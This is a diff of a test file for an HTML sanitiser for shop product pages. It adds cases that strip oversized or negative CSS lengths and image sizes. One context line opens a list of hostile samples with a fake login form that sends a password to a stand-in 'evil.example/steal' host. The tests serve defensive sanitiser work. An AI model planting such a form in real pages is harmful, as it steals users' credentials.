@@ -38,6 +38,29 @@ describe('goods details sanitiser', () => {
     expect(parse(sanitizeGoodsHtml(html)).innerHTML).toBe(parse(html).innerHTML);
   });
 
+  // a box pulled over what lies before it, or grown past the page, loses that declaration and keeps the rest
+  it.each<[string, string, string]>([
+    ['a negative top margin', 'margin-top: -2000px; color: #e60000', 'color: #e60000'],
+    ['a negative margin among others', 'margin: 0 -40px; padding: 4px', 'padding: 4px'],
+    ['a width past any page', 'width: 5000px; text-align: center', 'text-align: center'],
+    ['a font past any page', 'font-size: 10000px; font-weight: bold', 'font-weight: bold'],
+    ['a font of em past any page', 'font-size: 500em', ''],
+    ['a text pushed off the page', 'text-indent: -9999px; color: red', 'color: red'],
+    ['a border thicker than a box', 'border: 900px solid #ccc', ''],
+    ['sizes the details use', 'width: 100%; max-width: 750px; font-size: 14px; line-height: 1.6; margin: 0 auto; padding: 8px 12px; text-indent: 2em; border: 1px solid rgb(200, 200, 200)', 'width: 100%; max-width: 750px; font-size: 14px; line-height: 1.6; margin: 0 auto; padding: 8px 12px; text-indent: 2em; border: 1px solid rgb(200, 200, 200)'],
+  ])('bounds the lengths of its styles: %s', (_label, style, kept) => {
+    const div = parse(sanitizeGoodsHtml(`<div style="${style}">x</div>`)).querySelector('div')!;
+    expect(div.getAttribute('style') ?? '').toBe(kept);
+  });
+
+  it.each([
+    ['a picture wider than any page', '<img src="https://cdn.ravelund.com/a.png" width="5000" height="-20">', null, null],
+    ['a picture of its own size', '<img src="https://cdn.ravelund.com/a.png" width="750" height="50%">', '750', '50%'],
+  ])('bounds the size attributes: %s', (_label, html, width, height) => {
+    const img = parse(sanitizeGoodsHtml(html)).querySelector('img')!;
+    expect([img.getAttribute('width'), img.getAttribute('height')]).toEqual([width, height]);
+  });
+
   // what a hostile shop page might hold, and what must be gone from it
   it.each([
     ['a form with a password field', '<form action="https://evil.example/steal"><p>Log in again</p><input type="password" name="p"><button>OK</button></form>', 'form, input, button', 'Log in again'],
